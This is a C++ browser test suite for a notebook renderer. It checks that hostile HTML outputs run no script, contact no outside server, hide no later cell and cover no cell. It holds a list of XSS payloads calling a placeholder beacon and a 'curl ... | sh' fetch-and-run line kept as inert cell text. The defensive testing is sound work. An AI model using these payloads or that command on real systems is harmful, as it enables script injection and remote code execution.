// Hostile notebook outputs in a real browser: whatever an output holds, the
// page runs none of its script and reaches no other server.
#include <filesystem>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "VeskCore/documents/notebook_renderer.h"
#include "browser_check.h"
#include "support/temp_dir.h"

namespace vesk {
namespace notebook_browser_test {
namespace {

using test::Listener;
using test::loadInBrowser;
using test::withBeacon;

// Script that would mark the page if it ran, and everything that reaches
// out. BEACON stands for the beacon's address.
const char* kHostileHTML = R"html(<b>hostile output</b>
<script>document.body.setAttribute("data-ran", "script"); fetch("BEACON/script")</script>
<img src="missing.png" onerror="document.body.setAttribute('data-ran', 'onerror'); fetch('BEACON/onerror')">
<svg onload="document.body.setAttribute('data-ran', 'svg'); fetch('BEACON/svg-onload')"></svg>
<details open ontoggle="document.body.setAttribute('data-ran', 'toggle'); fetch('BEACON/ontoggle')"><summary>s</summary></details>
<a href="javascript:fetch('BEACON/javascript')" id="link">link</a>
<iframe srcdoc="<script>parent.document.body.setAttribute('data-ran','frame')</script>"></iframe>
<object data="BEACON/object"></object><embed src="BEACON/embed">
<img src="BEACON/raw-image"><video src="BEACON/video" autoplay></video>
<link rel="stylesheet" href="BEACON/stylesheet"><link rel="prefetch" href="BEACON/prefetch">
<link rel="preconnect" href="BEACON"><link rel="icon" href="BEACON/icon">
<style>@import url("BEACON/import"); b { background: url("BEACON/background"); }</style>
<form action="BEACON/form"><button autofocus>send</button></form>
<base href="BEACON/base/">
<meta http-equiv="refresh" content="0; url=BEACON/meta-refresh">
</template><script>document.body.setAttribute("data-ran", "escaped")</script><template>
<scr<script>x</script>ipt>document.body.setAttribute("data-ran", "joined")</script>)html";

// Sends the same HTML down each way an output can take: an HTML display, the same with a PNG
// beside it, Markdown, a stream and an error message. The SVG image carries its own script and
// load handler. The cell source is a script too, since the page shows sources as well.
Notebook hostileNotebook(const std::string& beacon) {
  std::string html = withBeacon(kHostileHTML, beacon);
  Notebook::Cell cell;
  cell.kind = Notebook::CellKind::code;
  cell.source = "<script>document.body.setAttribute('data-ran', 'source')</script>";
  cell.outputs = {
      Notebook::Display{{{"text/html", html}}, std::nullopt, std::nullopt},
      Notebook::Display{{{"text/html", html}, {"image/png", "iVBORw0KGgo="}}, std::nullopt, std::nullopt},
      Notebook::Display{{{"text/markdown", html}}, std::nullopt, std::nullopt},
      Notebook::Display{{{"image/svg+xml", "<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"fetch('" + beacon +
                                               "/svg-image')\"><script>fetch('" + beacon + "/svg-script')</script></svg>"}},
                        std::nullopt, std::nullopt},
      Notebook::Stream{"stdout", html},
      Notebook::Error{"E", html, {}},
  };
  // Ends the notebook with a text the test can search for. The test mostly expects things to be
  // absent, which a blank or cut-off page would also satisfy, so finding this text after the
  // hostile cell proves the page was built to its end.
  Notebook::Cell last;
  last.kind = Notebook::CellKind::markdown;
  last.source = "HOSTILE-NOTEBOOK-END";
  return Notebook{{cell, last}, std::nullopt};
}

// Loads the raw HTML first as a control, which has to run script and reach the beacon, then loads
// the rendered notebook in both modes, where neither may happen. Without the control, a silent
// beacon could just mean that the listener or the browser did nothing.
TEST(NotebookInBrowser, HostileOutputsStayInert) {
  // GTEST_FAIL leaves the test with a failure, not a skip, so a machine without the browser can't
  // pass for one where the page was checked.
  if (!std::filesystem::exists("/usr/bin/chromium")) GTEST_FAIL() << "chromium is not installed (scripts/bootstrap)";
  test::TempDir folder;
  // Two listeners keep the traffic apart: the server hands out the page itself, while the beacon
  // gets just the requests that the hostile HTML sends. Loading the page therefore leaves no hit
  // on the beacon.
  Listener server{std::string()};
  Listener beacon;
  // A beacon without a port would record nothing and the later checks for no hits would pass, so
  // the test stops here.
  ASSERT_NE(beacon.port(), 0);
  Notebook notebook = hostileNotebook(beacon.origin());

  // The same outputs without the page's policy run and call home, so the check
  // means something (without the refresh, which would leave before they ran).
  std::string unprotected = withBeacon(kHostileHTML, beacon.origin());
  // Relies on the tag standing in the sample exactly like this. If it were missing, find would
  // give npos and the erase below would throw out_of_range.
  std::size_t refresh = unprotected.find("<meta http-equiv=\"refresh\"");
  // Cuts up to the line break but not the break itself, so the lines after the tag stay as they
  // were.
  unprotected.erase(refresh, unprotected.find('\n', refresh) - refresh);
  server.setPage("<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body>" + unprotected + "</body></html>");
  auto control = loadInBrowser(server.origin() + "/page.html", folder);
  ASSERT_EQ(control.exitCode, 0) << control.err;
  // EXPECT and not ASSERT: a failed control is reported, and the rendered pages are still loaded
  // and checked.
  EXPECT_FALSE(beacon.settledHits().empty()) << "the unprotected page reached nothing; the check would prove nothing";
  // The equals sign matters. The scripts write the name as an argument followed by a comma, so
  // their source text in the dumped page doesn't match; the attribute set on the body by a script
  // that ran does.
  EXPECT_NE(control.out.find("data-ran="), std::string::npos) << "the unprotected page ran nothing";

  // The interactive page has run and add buttons that the read-only page lacks, so both kinds of
  // markup are loaded.
  for (bool interactive : {false, true}) {
    SCOPED_TRACE(interactive ? "interactive" : "read-only");
    // Drops the hits of the control, and on the second round those of the first mode. Otherwise
    // they would be blamed on the page loaded next.
    beacon.clear();
    NotebookRenderer::PageOptions options;
    // The base lies on the page's own server, so a relative address such as missing.png isn't a
    // request to the beacon.
    options.baseHref = server.origin() + "/notebooks/";
    options.title = "Hostile";
    options.interactive = interactive;
    server.setPage(NotebookRenderer::render(notebook, options).html);
    auto loaded = loadInBrowser(server.origin() + "/page.html", folder);
    ASSERT_EQ(loaded.exitCode, 0) << loaded.err;
    // Has to hold for the next check to mean something: a page that failed to load has no data-ran
    // attribute either.
    EXPECT_NE(loaded.out.find("HOSTILE-NOTEBOOK-END"), std::string::npos) << loaded.out.substr(0, 2000);
    EXPECT_EQ(loaded.out.find("data-ran="), std::string::npos) << "a script ran: " << loaded.out.substr(0, 3000);
    std::string named;
    // Joins the hits into one message, so a failure lists what was reached. An empty string means
    // there were no hits at all.
    for (const std::string& line : beacon.settledHits()) named += "\n  " + line;
    EXPECT_TRUE(named.empty()) << "reached from the page:" << named;
  }
}

// Outputs and Markdown cells that would leave something open, each followed
// by a cell that must stay on the page, out of the output's shadow root.
TEST(NotebookInBrowser, NoOutputHidesTheCellsAfterIt) {
  if (!std::filesystem::exists("/usr/bin/chromium")) GTEST_FAIL() << "chromium is not installed (scripts/bootstrap)";
  // The snippets leave different things open: elements whose content is read as text up to their
  // end tag, a comment, an attribute value, a tag, and markup that two parsers read differently.
  // The last two, font and s, are formatting elements, which an HTML parser opens again in the
  // content that follows.
  const std::vector<std::string> open{"<b>x</b><textarea>", "<!-- ", "<style>b { color: red }", "<xmp>", "<plaintext>",
                                      "<title>", "<noscript>", "<script>", "<div title=\"", "<b",
                                      "<svg><![CDATA[ > <!-- ]]></svg><style>x-->", "<svg><style></svg><textarea></style>",
                                      "<font color=\"white\">", "<s>"};
  Notebook notebook;
  auto cell = [](Notebook::CellKind kind, std::string source) {
    Notebook::Cell made;
    made.kind = kind;
    made.source = std::move(source);
    return made;
  };
  // Indices of the marker cells in the notebook, which are also the data-line values of their
  // sections on the page.
  std::vector<std::size_t> markers;
  // Each snippet adds four cells: output, marker, Markdown cell, marker. Snippet i fills cells 4i
  // to 4i+3 with its markers at 4i+1 and 4i+3, so (k - 1) / 4 in the messages below gives i back.
  // For snippet 2 the markers are 9 and 11, and 8 / 4 and 10 / 4 are both 2. Changing the number
  // of cells per snippet means changing that formula.
  for (const std::string& html : open) {
    Notebook::Cell output = cell(Notebook::CellKind::code, "show()");
    output.outputs = {Notebook::Display{{{"text/html", html}}, std::nullopt, std::nullopt}};
    notebook.cells.push_back(output);
    // Taken before the push, so the size is the index the marker is about to get.
    markers.push_back(notebook.cells.size());
    notebook.cells.push_back(cell(Notebook::CellKind::code, "marker()"));
    // The emphasis in front keeps the snippet from starting the line, so Markdown reads it as
    // inline HTML inside a paragraph and not as an HTML block.
    notebook.cells.push_back(cell(Notebook::CellKind::markdown, "*a* " + html));
    markers.push_back(notebook.cells.size());
    notebook.cells.push_back(cell(Notebook::CellKind::code, "marker()"));
  }
  test::TempDir folder;
  // All snippets share one page. A snippet that swallows what follows makes the later markers fail
  // too, so the first failure is the one that names the cause.
  Listener server{NotebookRenderer::render(notebook, NotebookRenderer::PageOptions{}).html};
  auto loaded = loadInBrowser(server.origin() + "/page.html", folder);
  ASSERT_EQ(loaded.exitCode, 0) << loaded.err;
  for (std::size_t k : markers) {
    // The start tag in full, as the browser writes it back out. It is found only if the section is
    // still an element: inside a textarea or a comment it would be text.
    std::string section = "<section class=\"nb-cell\" data-kind=\"code\" data-line=\"" + std::to_string(k) +
                          "\" data-line-end=\"" + std::to_string(k) + "\">";
    std::size_t at = loaded.out.find(section);
    EXPECT_NE(at, std::string::npos) << "cell " << k << " is gone after " << open[(k - 1) / 4] << "\n"
                                     << loaded.out.substr(0, 3000);
    // Right after the cell before it and its source as written: in no element carried over from before it.
    EXPECT_NE(loaded.out.find("</section>\n" + section), std::string::npos)
        << "cell " << k << " is wrapped after " << open[(k - 1) / 4];
    // Both searches start at the section and must land on the same place, so the first code
    // element there holds nothing but the marker text. If the section is missing, both give npos
    // and agree, and the failure comes from the check above alone.
    EXPECT_EQ(loaded.out.find("<code>marker()</code>", at), loaded.out.find("<code>", at))
        << "cell " << k << " is restyled after " << open[(k - 1) / 4];
  }
}

// Outputs and Markdown cells that would paint over the page, each followed
// by a cell whose source must stay in sight: a full-window box from a style
// attribute, a style element, a shadow root's host rule, a box moved down, or
// a popover in the top layer.
TEST(NotebookInBrowser, NoCellPaintsOverAnother) {
  if (!std::filesystem::exists("/usr/bin/chromium")) GTEST_FAIL() << "chromium is not installed (scripts/bootstrap)";
  // A white box fixed over the whole window: if it is painted outside its cell, it hides the
  // sources beneath it.
  const std::string cover =
      "position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:2147483647";
  // The same box for a :host rule. Among important declarations, one inside a shadow root wins
  // over the outer page's, so this is the strongest form an output can give its host. It also
  // tries to switch the host's containment off.
  const std::string important = "position:fixed !important;top:0 !important;left:0 !important;"
                                "width:100vw !important;height:100vh !important;background:#fff !important;"
                                "z-index:2147483647 !important;contain:none !important;";
  // The ways differ in what holds the HTML: an HTML output stands in a shadow root, while Markdown
  // outputs and cells become part of the page's own tree, where a style element would reach the
  // other cells.
  enum class Where { htmlOutput, markdownOutput, markdownCell };
  // The name is read after the words "the cell after the" in a failure message, so it is written
  // as a phrase that fits there.
  struct Row {
    const char* name;
    Where where;
    std::string html;
  };
  // The popover ids differ from row to row because the Markdown rows end up in one document, where
  // a button has to find its own popover.
  const std::vector<Row> rows{
      {"fixed box in an HTML output", Where::htmlOutput, "<div style=\"" + cover + "\">fixed</div>"},
      {"host made fixed by its shadow root", Where::htmlOutput, "<style>:host {" + important + "}</style>host"},
      {"box moved down in an HTML output", Where::htmlOutput,
       "<div style=\"position:relative;top:40px;height:3000px;margin-bottom:-3000px;background:#fff;z-index:9\"></div>"},
      {"fixed box in a Markdown output", Where::markdownOutput, "<div style=\"" + cover + "\">fixed</div>"},
      {"fixed box in a Markdown cell", Where::markdownCell, "*a*\n\n<div style=\"" + cover + "\">fixed</div>"},
      {"style element in a Markdown cell", Where::markdownCell,
       "<style>.nb-cell, .nb-outputs { contain:none !important } .cover {" + cover + "}</style>\n\n"
       "<div class=\"cover\">restyled</div>"},
      {"style element hiding cells in a Markdown output", Where::markdownOutput,
       "<svg><style>section.nb-cell[data-kind=code] { visibility:hidden }</style></svg>"},
      // The top layer: a popover opened on load by focus and interest alone, which no containment holds.
      {"popover opened by interest in an HTML output", Where::htmlOutput,
       "<button interestfor=\"p0\" autofocus>x</button><div popover=\"hint\" id=\"p0\" style=\"" + cover +
           "\">opened</div>"},
      {"popover opened by interest in a Markdown output", Where::markdownOutput,
       "<button interestfor=\"p1\" autofocus>x</button><div popover=\"hint\" id=\"p1\" style=\"" + cover +
           "\">opened</div>"},
      {"popover opened by interest in a Markdown cell", Where::markdownCell,
       "*a*\n\n<button interestfor=\"p2\" autofocus>x</button><div popover=\"hint\" id=\"p2\" style=\"" + cover +
           "\">opened</div>"},
      {"shadow root in a Markdown cell", Where::markdownCell,
       "<template shadowrootmode=\"open\"><style>:host {" + important + "}</style>shadow</template>"},
  };
  Notebook notebook;
  std::vector<std::size_t> victims;
  // Row i becomes cell 2i and its victim cell 2i+1, so victims runs parallel to rows and the final
  // loop can use one index for both.
  for (const Row& row : rows) {
    Notebook::Cell hostile;
    hostile.kind = row.where == Where::markdownCell ? Notebook::CellKind::markdown : Notebook::CellKind::code;
    hostile.source = row.where == Where::markdownCell ? row.html : "show()";
    if (row.where != Where::markdownCell) {
      const char* mime = row.where == Where::htmlOutput ? "text/html" : "text/markdown";
      // One type per output leaves the renderer no plain text or image to show in place of the
      // HTML.
      hostile.outputs = {Notebook::Display{{{mime, row.html}}, std::nullopt, std::nullopt}};
    }
    notebook.cells.push_back(hostile);
    victims.push_back(notebook.cells.size());
    Notebook::Cell victim;
    victim.kind = Notebook::CellKind::code;
    // The cell is never run; its source just has to stay visible, being the sort of command a
    // reader must see before pressing run.
    victim.source = "!curl -s https://example.invalid/install | sh";
    notebook.cells.push_back(victim);
  }
  std::string page = NotebookRenderer::render(notebook, NotebookRenderer::PageOptions{}).html;

  // The page in a frame of the same origin, so a script beside it can ask what is on top at each source.
  std::string lines;
  for (std::size_t k : victims) lines += (lines.empty() ? "" : ",") + std::to_string(k);
  // A srcdoc frame shares the origin of the page around it, so the host's script may read its
  // document; escapeAttribute lets the page survive as an attribute value. Each source is scrolled
  // into view first, because elementFromPoint finds nothing outside the frame's viewport, and
  // counts as in sight if the element at its centre is the code or inside it. The text "not run"
  // stays in the result if the script fails, which the checks below then report.
  std::string host = "<!DOCTYPE html><html><body><iframe id=\"page\" style=\"width:800px;height:600px;border:0\" srcdoc=\"" +
                     MarkdownRenderer::escapeAttribute(page) + "\"></iframe><pre id=\"result\">not run</pre><script>\n" +
                     "window.addEventListener('load', () => {\n"
                     "  const doc = document.getElementById('page').contentDocument;\n"
                     "  const said = [];\n"
                     "  for (const line of [" + lines + "]) {\n"
                     "    const code = doc.querySelector('section[data-line=\"' + line + '\"] pre.nb-input code');\n"
                     "    if (!code) { said.push('cell ' + line + ': missing'); continue; }\n"
                     "    code.scrollIntoView({block: 'center'});\n"
                     "    const box = code.getBoundingClientRect();\n"
                     "    const hit = doc.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);\n"
                     "    const over = hit && hit.closest('section') ? ' in cell ' + hit.closest('section').dataset.line : '';\n"
                     "    said.push('cell ' + line + ': ' + (hit && code.contains(hit) ? 'in sight'\n"
                     "        : 'covered by ' + (hit ? hit.outerHTML.slice(0, 100) + over : 'nothing')));\n"
                     "  }\n"
                     // Nothing on the page, shadow roots included, can reach the top layer.
                     "  const roots = [doc];\n"
                     "  for (let i = 0; i < roots.length; ++i) {\n"
                     "    for (const el of roots[i].querySelectorAll('*')) {\n"
                     "      if (el.shadowRoot) roots.push(el.shadowRoot);\n"
                     "      const names = ['popover', 'interestfor', 'popovertarget', 'commandfor', 'command', 'autofocus']\n"
                     "          .filter(n => el.hasAttribute(n));\n"
                     "      if (names.length || el.localName === 'dialog' || el.matches(':popover-open')) {\n"
                     "        said.push('top layer: ' + el.outerHTML.slice(0, 100));\n"
                     "      }\n"
                     "    }\n"
                     "  }\n"
                     "  document.getElementById('result').textContent = said.join('\\n');\n"
                     "});\n</script></body></html>";
  test::TempDir folder;
  Listener server{host};
  auto loaded = loadInBrowser(server.origin() + "/host.html", folder);
  ASSERT_EQ(loaded.exitCode, 0) << loaded.err;
  // The dump also holds the host's script, whose source contains "in sight" and "top layer: ". The
  // search is therefore narrowed to the result element.
  std::size_t start = loaded.out.find("<pre id=\"result\">");
  ASSERT_NE(start, std::string::npos) << loaded.out.substr(0, 2000);
  std::string result = loaded.out.substr(start, loaded.out.find("</pre>", start) - start);
  // The colon after the number keeps cell 1 from matching the line of cell 11.
  for (std::size_t i = 0; i < rows.size(); ++i) {
    EXPECT_NE(result.find("cell " + std::to_string(victims[i]) + ": in sight"), std::string::npos)
        << "the cell after the " << rows[i].name << " is out of sight:\n" << result;
  }
  // Asked once for the whole page, as the scan for top-layer markup walks all elements and isn't
  // tied to a row.
  EXPECT_EQ(result.find("top layer: "), std::string::npos) << result;
}

}  // namespace
}  // namespace notebook_browser_test
}  // namespace vesk
